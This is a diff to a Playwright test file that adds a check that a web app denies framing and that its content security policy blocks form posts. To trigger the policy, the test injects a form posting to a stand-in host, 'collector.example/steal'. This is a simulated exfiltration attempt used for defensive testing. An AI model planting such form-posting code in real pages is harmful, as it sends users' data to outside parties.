@@ -1,5 +1,5 @@
 import { expect, test, type Page } from '@playwright/test';
-import { scriptReplies, signOut, signUp } from './support';
+import { scriptReplies, signOut, signUp, watchPolicyViolations } from './support';
 
 function marker(): string {
   return `r${Date.now().toString(36)}${Math.random().toString(36).slice(2, 7)}`;
@@ -73,4 +73,25 @@ test('signing out in one tab takes the other tab off the question page at once',
   await signOut(page);
   await expect(other.getByTestId('sign-in')).toBeVisible();
   await expect(other.locator('.new-question')).toHaveCount(0);
+});
+
+test('the app refuses to be put in a frame and posts no form anywhere', async ({ page }) => {
+  const violations = watchPolicyViolations(page);
+  const response = await page.goto('/');
+  expect(response?.headers()['x-frame-options']).toBe('DENY');
+  await expect(page.getByTestId('sign-in')).toBeVisible();
+  await page.evaluate(() => {
+    const form = document.createElement('form');
+    form.method = 'post';
+    form.action = 'https://collector.example/steal';
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(() => violations.some((text) => text.includes('form-action'))).toBe(true);
+
+  const framing = await page.context().newPage();
+  const refusals = watchPolicyViolations(framing);
+  const app = new URL('/', page.url()).href;
+  await framing.setContent(`<iframe src="${app}"></iframe>`);
+  await expect.poll(() => refusals.some((text) => text.includes('frame-ancestors'))).toBe(true);
 });
